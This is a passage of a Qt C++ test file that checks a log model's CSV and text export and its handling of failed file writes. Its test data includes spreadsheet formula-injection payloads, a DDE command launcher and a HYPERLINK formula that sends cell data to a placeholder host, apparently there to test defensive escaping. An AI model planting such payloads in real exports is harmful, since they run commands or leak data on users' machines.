    const QList<QByteArray> lines = file.readAll().split('\n');
    // 12 entries and the header make 13 lines, with no empty one at the end. The split is at \n
    // alone, so the carriage returns inside two of the fields do not start new lines.
    QCOMPARE(lines.size(), entries.size() + 1);
    for (int i = 0; i < entries.size(); ++i) {
        // The second argument prints the real line when the check fails.
        QVERIFY2(lines.at(i + 1).contains(", \"info\", " + entries.at(i).expected), lines.at(i + 1).constData());
        QVERIFY(lines.at(i + 1).startsWith("\"2026-"));
    }
    const QString textPath = dir.filePath(QStringLiteral("log.txt"));
    QVERIFY(model.saveToFile(QUrl::fromLocalFile(textPath), 1));
    QFile text(textPath);
    QVERIFY(text.open(QIODevice::ReadOnly));
    const QByteArray plain = text.readAll();
    QVERIFY(plain.contains("[+79001234567 | =cmd|' /C calc'!A0]: +CMGS: 1"));
    QVERIFY(plain.contains("[=HYPERLINK(\"http://x/\"&B2,\"x\") | A]: m"));
}

// A write the disk refuses leaves the old file as it was, says so in the log and returns false.
void TestLogModel::failedWriteKeepsTheOldFile()
{
    PIRUNLogListModel model(*database);
    emptyLog(model);
    // All 50 messages share second, phone, name and type, so they merge into one row. The export
    // still writes a line for each, enough output to run past the limit of 100 set below.
    for (int i = 0; i < 50; ++i)
        model.logMessage(QStringLiteral("info"), QStringLiteral("7"), QStringLiteral("S"), QStringLiteral("line %1").arg(i));
    flush(model);
    QTemporaryDir dir;
    const QString path = dir.filePath(QStringLiteral("log.csv"));
    {
        // The scope closes the file before the export starts, so its text is on disk and no handle
        // of the test is open on it.
        QFile old(path);
        QVERIFY(old.open(QIODevice::WriteOnly));
        old.write("old export");
    }
    const int rows = model.rowCount();
    WholeFileWriter::failWritesAfterForTesting(100);
    QTest::ignoreMessage(QtWarningMsg, QRegularExpression("^System log: can not write .*log.csv"));
    // The result is only stored here and checked after the limit is back at -1. A failing QVERIFY
    // leaves the method at once, and the limit is set through a static call, so it would stay in
    // force for later tests.
    const bool saved = model.saveToFile(QUrl::fromLocalFile(path), 0);
    WholeFileWriter::failWritesAfterForTesting(-1);
    QVERIFY(!saved);
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("old export"));
    // The old export is the sole file in the folder: the failed attempt leaves no partial file
    // beside it.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{"log.csv"});
    flush(model);
    // The failure is reported as an entry in the log itself. Its type is error while the row
    // before is info, so the two do not merge and the count grows by one.
    QCOMPARE(model.rowCount(), rows + 1);
    const QModelIndex entry = model.index(rows);
    QCOMPARE(entry.data(PIRUNLogListModel::TypeRole).toString(), QStringLiteral("error"));
    QVERIFY(entry.data(PIRUNLogListModel::MessageRole).toString().startsWith(QStringLiteral("Не удалось записать файл журнала")));
}

// clipboardExport() needs a QGuiApplication, which the guiless main would not create.
QTEST_MAIN(TestLogModel)
#include "tst_logmodel.moc"
